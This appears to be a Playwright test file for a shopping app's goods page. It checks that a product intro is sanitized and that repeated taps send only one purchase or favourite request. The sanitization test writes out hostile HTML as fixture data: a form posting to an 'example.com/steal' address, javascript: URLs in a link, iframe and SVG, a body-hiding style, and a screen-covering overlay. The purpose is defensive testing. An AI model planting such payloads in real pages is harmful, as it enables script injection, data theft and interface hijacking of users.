// The goods page under hostile intros and impatient taps, in the built app against the development back end.
import type { Page, Route } from '@playwright/test'
import { backendControl, expect, expectTopPage, openApp, storeBeforeLoad, test, topPage } from './fixtures'

const detail = 'pages/goods/detail'

const picker = (page: Page) => topPage(page).locator('.goods-detail-sku')
const animationsDone = (page: Page) =>
  page.evaluate(() => Promise.all(document.getAnimations().map((a) => a.finished.catch(() => undefined))))

/**
 * Holds the action's requests back until `release` is called, so that taps land while the first is on its
 * way; `sent()` counts the requests the page made.
 */
async function holdReplies(page: Page, action: string): Promise<{ release: () => void; sent: () => number }> {
  let release!: () => void
  let sent = 0
  const released = new Promise<void>((resolve) => (release = resolve))
  await page.route(`**/${action}`, async (route: Route) => {
    sent += 1
    await released
    await route.continue()
  })
  return { release, sent: () => sent }
}

type Sent = Array<{ body: Record<string, unknown>; headers: Record<string, string> }>
const sentBy = async (request: Parameters<typeof backendControl>[0], path: string, token: string) =>
  ((await backendControl(request, 'requests', { path })) as Sent).filter((r) => r.headers.authorization === `Bearer ${token}`)

test.describe('goods page', () => {
  test('shows a hostile intro without letting it run, restyle the app, post a form or cover the buttons', async ({ page }) => {
    const intro =
      '<p class="safe">枫木</p><style>body { display: none !important }</style>' +
      '<form action="https://example.com/steal"><input name="q" value="x"><button class="send">提交</button></form>' +
      '<div class="cover" style="position: fixed; inset: 0; z-index: 9999; background: red">盖住</div>' +
      '<a class="js" href="javascript:window.__ran = 1">看看</a><iframe src="javascript:parent.__ran = 2"></iframe>' +
      '<svg><a class="svg-link" href="javascript:window.__ran = 3"><text y="20">点</text></a></svg>'
    await page.route('**/Api/Good/GetDetial', async (route) => {
      const reply = await (await route.fetch()).json()
      reply.data.intro = intro
      await route.fulfill({ json: reply })
    })
    await openApp(page, `/${detail}?id=101`)
    const box = topPage(page).locator('.goods-detail-content__html')
    await expect(box.locator('.safe')).toHaveText('枫木')
    await expect(box.locator('style, form, input, button, iframe')).toHaveCount(0)
    expect(await box.innerHTML()).not.toMatch(/javascript:|position/i)
    await expect(page.locator('body')).toBeVisible()
    await box.locator('.js').dispatchEvent('click')
    await box.locator('.svg-link').dispatchEvent('click')
    await expectTopPage(page, detail)
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
    // The block that wanted the whole screen stays in the text: the bar's button is what a tap there meets.
    const buy = topPage(page).locator('.goods-detail-bottom-tabbar__buy')
    await expect(topPage(page).locator('.velmora-page__loading')).toBeHidden()
    const hit = await buy.evaluate((element) => {
      const { left, top, width, height } = element.getBoundingClientRect()
      return element.contains(document.elementFromPoint(left + width / 2, top + height / 2))
    })
    expect(hit).toBe(true)
  })

  test('sends one purchase and opens one order submission for a triple tap on 立即购买', async ({ page, user, request }) => {
    await storeBeforeLoad(page, { userToken: user.token })
    await openApp(page, `/${detail}?id=101`)
    await topPage(page).locator('.goods-detail-bottom-tabbar__buy').click()
    await expect(picker(page)).toBeVisible()
    await animationsDone(page)
    const held = await holdReplies(page, 'Api/Cart/AddCart')
    await picker(page).locator('.goods-detail-sku__buy').click({ clickCount: 3 })
    await expect(picker(page).locator('.goods-detail-sku__buy')).toHaveClass(/van-button--loading/)
    await expect.poll(held.sent).toBe(1)
    held.release()
    await expectTopPage(page, 'pages/order/submit/submit')
    expect(await sentBy(request, 'Api/Cart/AddCart', user.token)).toHaveLength(1)
    await expect(page.locator('.page-frame[data-page="pages/order/submit/submit"]')).toHaveCount(1)
  })

  test('toggles the favourite once for a triple tap on the heart', async ({ page, user, request }) => {
    await storeBeforeLoad(page, { userToken: user.token })
    await openApp(page, `/${detail}?id=101`)
    const heart = topPage(page).locator('.goods-detail-info__favourite')
    await expect(heart).not.toHaveClass(/is-fav/)
    const held = await holdReplies(page, 'Api/User/GoodsCollectionCreateOrDelete')
    await heart.click({ clickCount: 3 })
    await expect.poll(held.sent).toBe(1)
    held.release()
    await expect(heart).toHaveClass(/is-fav/)
    expect(await sentBy(request, 'Api/User/GoodsCollectionCreateOrDelete', user.token)).toHaveLength(1)
  })
})
